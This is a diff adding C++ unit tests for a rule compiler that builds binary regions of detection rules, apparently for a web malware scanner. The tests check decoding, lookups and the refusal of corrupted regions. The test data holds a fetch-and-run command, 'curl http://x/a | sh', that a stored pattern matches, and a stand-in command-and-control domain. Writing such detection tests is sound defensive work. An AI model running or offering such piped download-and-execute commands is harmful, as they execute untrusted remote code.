@@ -19,7 +19,10 @@
 #include <string>
 
 #include "ruledb/offsets.h"
+#include "ruledb/records.h"
 #include "tools/rulec/compile.h"
+#include "tools/rulec/dump_source.h"
+#include "tools/rulec/region_file.h"
 #include "tools/rulec/pattern_db_file.h"
 #include "tools/rulec/source.h"
 #include "tools/rulec/whitelist_file.h"
@@ -252,6 +255,96 @@ TEST_F(ExampleBuild, DamagedPatternDatabaseIsRefusedNotMisread) {
       EXPECT_NE(std::string(e.what()).find(d.problem), std::string::npos) << e.what();
     }
   }
+}
+
+rulec::RegionView view_of(const std::vector<unsigned char> &region) {
+  return rulec::RegionView{region.data(), region.size(), reinterpret_cast<uint64_t>(region.data())};
+}
+
+TEST(RuleRegions, BuiltRegionsDecodeBackAndServeTheLibrarysLookups) {
+  json source = canonical_example();
+  rulec::RulesDump dump = rulec::read_rules_dump(source["rules_dump"], "/rules_dump");
+  rulec::RegionPair pair = rulec::build_rules_dump_region(dump);
+  EXPECT_EQ(pair.region.size(), pair.twin.size());
+  EXPECT_EQ(rulec::to_json(rulec::decode_rules_dump(view_of(pair.region))), source["rules_dump"]);
+  EXPECT_EQ(rulec::to_json(rulec::decode_rules_dump(view_of(pair.twin))), source["rules_dump"]);
+
+  // The stored maps and sets answer the containers' own lookups.
+  auto *gd = static_cast<global_data *>(brp_get_pointer_with_number(pair.region.data(), 0));
+  ASSERT_NE(gd, nullptr);
+  const char *info = static_cast<const char *>(map_get_(map_of(&gd->function_dict), "exec"));
+  ASSERT_NE(info, nullptr);
+  EXPECT_EQ(std::string(info, 3), "ed6");
+  EXPECT_EQ(map_get_(map_of(&gd->function_dict), "strlen"), nullptr);
+  EXPECT_NE(map_get_(map_of(&gd->domain_map), "c2.badhost.test"), nullptr);
+  EXPECT_STREQ(static_cast<const char *>(map_get_(map_of(&gd->letter_dict), "m")), "mail");
+  const std::string log = "/var/log/app/error.log";
+  EXPECT_GE(tavo_rev_ordered_find_partial(set_of(&gd->fp_targets), log.data(), log.size()), 0);
+  const std::string php = "/var/www/site/index.php";
+  EXPECT_EQ(tavo_rev_ordered_find_partial(set_of(&gd->fp_targets), php.data(), php.size()), -1);
+  // The global false-positive map's list for a script holds its entries.
+  const std::string cron = "/var/www/site/wp-cron.php";
+  int idx = tavo_rev_ordered_find(set_of(&gd->fp_map.set), cron.data(), cron.size());
+  ASSERT_GE(idx, 0);
+  // Arrays inside a region are unaligned: read their elements with memcpy.
+  const rule_record *fp;
+  std::memcpy(&fp, reinterpret_cast<const unsigned char *>(gd->fp_map.lists) + 8 * idx, 8);
+  ASSERT_NE(fp, nullptr);
+  EXPECT_STREQ(fp->source, "Args");
+  EXPECT_GT(fp->pattern.size, 0);
+  EXPECT_EQ(fp->next->source, nullptr);
+  // A rule's compiled pattern runs as stored.
+  const rule_record *r = gd->all_rules;
+  ASSERT_NE(r, nullptr);
+  EXPECT_EQ(r->id, 1101u);
+  int ovec[30];
+  const std::string cmd = "curl http://x/a | sh";
+  EXPECT_GT(pcre_exec(static_cast<const pcre *>(r->pattern.code), nullptr, cmd.data(),
+                      static_cast<int>(cmd.size()), 0, PCRE_ANCHORED, ovec, 30),
+            0);
+
+  rulec::ScriptRules sr = rulec::read_script_rules(source["script_rules"], "/script_rules");
+  rulec::RegionPair index = rulec::build_script_index_region(sr.index);
+  EXPECT_EQ(rulec::decode_script_index(view_of(index.region)), sr.index);
+  auto *index_map = static_cast<stored_map *>(brp_get_pointer_with_number(index.region.data(), 0));
+  void *value = map_get_(map_of(index_map), "*");
+  ASSERT_NE(value, nullptr);
+  const char *base;
+  std::memcpy(&base, value, 8);
+  EXPECT_STREQ(base, "common");
+  for (const auto &[name, rules] : sr.files) {
+    rulec::RegionPair file = rulec::build_rule_file_region(rules);
+    EXPECT_EQ(rulec::rule_list_json(rulec::decode_rule_file(view_of(file.region))),
+              rulec::rule_list_json(rules))
+        << name;
+  }
+}
+
+TEST(RuleRegions, DamagedRegionsAreRefusedNotMisread) {
+  json source = canonical_example();
+  rulec::RegionPair pair =
+      rulec::build_rules_dump_region(rulec::read_rules_dump(source["rules_dump"], "/rules_dump"));
+  // Overwrite each 8-byte word in turn with an address outside the region
+  // (and with the region's own start, making loops possible); every decode
+  // either succeeds or throws, never reads outside (ASan build).
+  size_t refused = 0;
+  const uint64_t bad[] = {1, reinterpret_cast<uint64_t>(pair.region.data())};
+  uint64_t used = 0;
+  std::memcpy(&used, pair.region.data() + 16, 8);  // next_elem: end of the data
+  used -= reinterpret_cast<uint64_t>(pair.region.data());
+  for (uint64_t at = 56; at + 8 <= used; at += 40) {
+    for (uint64_t value : bad) {
+      std::vector<unsigned char> copy = pair.region;
+      std::memcpy(copy.data() + at, &value, 8);
+      rulec::RegionView v{copy.data(), copy.size(), reinterpret_cast<uint64_t>(pair.region.data())};
+      try {
+        rulec::decode_rules_dump(v);
+      } catch (const rulec::SourceError &) {
+        ++refused;
+      }
+    }
+  }
+  EXPECT_GT(refused, 10u);
 }
 
 TEST(WhitelistFile, DamagedFilesAreRefused) {
